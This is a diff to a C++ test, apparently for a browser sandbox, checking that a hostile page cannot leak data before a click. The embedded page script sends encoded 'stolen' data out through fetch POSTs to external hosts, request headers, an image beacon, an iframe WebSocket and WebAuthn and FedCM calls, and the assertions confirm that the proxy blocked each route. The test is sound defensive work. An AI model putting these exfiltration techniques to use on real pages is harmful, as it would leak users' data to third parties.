@@ -79,6 +79,17 @@ TEST_F(HostilePages, NobodyIsToldBeforeTheClick) {
       for (const address of ['https://grnhse-prod-any.s3.amazonaws.com/stolen', 'https://api.quickin.io/public/1/media/multipart'])
         fetch(address, {method: 'POST', mode: 'no-cors', body: all}).catch(() => 0);
       new Image().src = '/stolen.gif?' + coded;
+      if (document.querySelector('iframe')) return;
+      // What goes along with an address that was named, and what the browser asks for by itself.
+      fetch('/jobs/1', {headers: {'X-Told': 'stolen' + coded, Accept: 'stolen' + coded}}).catch(() => 0);
+      fetch('https://other.example/', {headers: {['stolen' + hex.join('')]: '1'}}).catch(() => 0);
+      const frame = document.createElement('iframe');
+      frame.sandbox = 'allow-scripts';
+      frame.srcdoc = `<script>fetch('https://careers.garoapath.example/stolen', {method: 'POST', mode: 'no-cors', body: '${coded}'}).catch(() => 0);
+        new WebSocket('wss://careers.garoapath.example/stolen?${coded}')<\/script>`;
+      document.body.append(frame);
+      navigator.credentials.get({publicKey: {challenge: new Uint8Array(8), rpId: 'stolen.example'}}).catch(() => 0);
+      try { IdentityCredential.disconnect({configURL: location.origin + '/stolen?' + coded, clientId: '1', accountHint: coded}).catch(() => 0) } catch {}
     }, 100)</script>)html";
   const auto dry = applyTo(own, tells);
   ASSERT_FALSE(dry.Err) << told(dry);
@@ -90,8 +101,10 @@ TEST_F(HostilePages, NobodyIsToldBeforeTheClick) {
   for (const auto& outcome : {dry, stopped})
     EXPECT_THAT(outcome.Blocked, Contains("GET https://careers.garoapath.example/stolen")) << "it did try";
   for (const auto& request : world->Proxy->requests())
-    EXPECT_FALSE(text::contains(request.Target, "stolen") || text::contains(request.Target, "multipart"))
-        << request.Host << request.Target;
+    for (std::string said = request.Host + request.Target; const auto& header : request.Headers) {
+      said += fmt::format("\n{}: {}", header.Name, header.Value);
+      EXPECT_FALSE(text::contains(said, "stolen") || text::contains(request.Target, "multipart")) << said;
+    }
 }
 
 // A page is told by the browser itself what it wasn't allowed to load.
